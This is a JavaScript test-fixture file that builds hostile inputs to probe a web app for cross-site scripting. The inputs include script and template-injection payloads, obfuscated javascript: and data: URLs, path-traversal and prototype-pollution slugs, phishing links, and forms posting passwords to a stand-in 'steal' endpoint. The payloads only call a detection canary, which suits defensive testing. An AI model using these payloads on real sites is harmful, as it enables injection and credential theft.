// Markup, script and address payloads for every place outside text reaches. Each one calls
// `top.__xss(id)` (or its opener's) when it runs in the app's own origin; the probe counts those
// calls, so a payload that ran is seen whatever road it took.

const CALL = (id) => `top.__xss('${id}')`;

/** Payload texts, `{ id, text }`, each with its own id. */
export function payloadTexts() {
  const forms = [
    (id) => `<img src=x onerror="${CALL(id)}">`,
    (id) => `"><svg onload="${CALL(id)}">`,
    (id) => `'><script>${CALL(id)}</script>`,
    (id) => `{{ $options.constructor.constructor("${CALL(id)}")() }}`,
    (id) => `{{constructor.constructor("${CALL(id)}")()}}`,
    (id) => `<div v-html="'<img src=x onerror=${CALL(id)}>'"></div>`,
    (id) => `javascript:${CALL(id)}`,
    (id) => ` JaVaScRiPt:${CALL(id)}`,
    (id) => `java\tscript:opener.__xss('${id}')`,
    (id) => `data:text/html,<script>parent.__xss('${id}');opener&&opener.__xss('${id}')</script>`,
    (id) => `</style><img src=x onerror="${CALL(id)}"><style>`,
    (id) => `red;}</style><script>${CALL(id)}</script><style>`,
    (id) => `x" onmouseover="${CALL(id)}" y="`,
    (id) => `\u202e<img src=x onerror="${CALL(id)}">\u202d`,
    (id) => `${'x'.repeat(3)}%3Cimg%20src%3Dx%20onerror%3D${encodeURIComponent(CALL(id))}%3E`,
  ];
  return forms.map((form, i) => ({ id: `p${i}`, text: form(`p${i}`) }));
}

/** Slugs that would make a custom page fetch some other file of the app as its template. */
export const HOSTILE_SLUGS = [
  '../index',
  'home-2.html#',
  '../app-data.json#',
  'home-2.html?',
  '%2e%2e/index',
  '..%2Findex',
  'calendar/../../index',
  '//127.0.0.3/x',
  'https://127.0.0.3/x',
  '__proto__',
  'constructor',
  'toString',
  'hasOwnProperty',
];

/** `component` values a record might carry to have its own markup mounted. */
export function hostileComponents(id) {
  const markup = `<img src=x onerror="${CALL(id)}">{{ $options.constructor.constructor("${CALL(id)}")() }}`;
  return [
    { template: markup },
    { mixins: [{ template: markup }] },
    { extends: { template: markup } },
    { template: markup, data: { x: 1 } },
    'TabsPage',
    'Iframe',
    markup,
  ];
}

/** Posts for a post list whose markup holds links of every kind, forms and the payloads. */
export function hostilePosts({ siteUrl, foreignUrl }) {
  const links = [
    `<a href="${foreignUrl}phish">another site</a>`,
    `<a href="${foreignUrl}phish" target="_top">another site, on top</a>`,
    `<a href="${foreignUrl}phish" target="_self">another site, in place</a>`,
    `<a href="javascript:top.__xss('post-link')">a script</a>`,
    `<a href="data:text/html,<script>parent.__xss('post-data')</script>">data</a>`,
    `<a href="relative/page">a relative address</a>`,
    `<a href="#top">an anchor</a>`,
    `<a href="//${new URL(foreignUrl).host}/x">no scheme</a>`,
    `<a href=" \\\\${new URL(foreignUrl).host}/x">backslashes</a>`,
  ];
  const forms = [
    `<form action="${foreignUrl}steal" method="post"><input name="pass" type="password"><button>Send</button></form>`,
    `<input form="f" value="x"><button formaction="${foreignUrl}steal">Go</button><textarea>t</textarea><select><option>o</option></select>`,
  ];
  const markup = [...links, ...forms, ...payloadTexts().map((p) => p.text)];
  return markup.map((m, i) => ({
    id: 1000 + i,
    link: `${siteUrl}news/${i}/`,
    title: { rendered: `Post ${i} ${m}` },
    excerpt: { rendered: `<p>${m}</p>` },
    featured_image_urls: null,
    kova: { post_list: { above_title: m, below_title: m, below_content: m, slide_content: m } },
  }));
}

/** Site messages that ask for a browser with a target that would replace the app's window. */
export function targetMessages(siteUrl, foreignUrl) {
  return ['_self', '_top', '_parent', 'gridora', '_SYSTEM', ' _blank'].flatMap((target) => [
    JSON.stringify({ iablink: `${foreignUrl}phish`, target }),
    JSON.stringify({ iablink: `${siteUrl}rules`, target, options: 'location=no' }),
  ]);
}

/** Login messages whose line and picture are not text, with an ajax address of another site. */
export function oddLoginMessages(foreignUrl) {
  const odd = [{ toString: 'x' }, { a: 1 }, ['Hi'], 5, true, null, { valueOf: 'x', toString: 1 }];
  const ajaxurl = `${foreignUrl}wp-admin/admin-ajax.php`;
  return odd.flatMap((value) => [
    JSON.stringify({ loggedin: true, message: value, avatar: value, ajaxurl }),
    JSON.stringify({ isloggedin: 1, message: value, avatar_url: value }),
    JSON.stringify({ fblogin: true, ajaxurl }),
  ]);
}
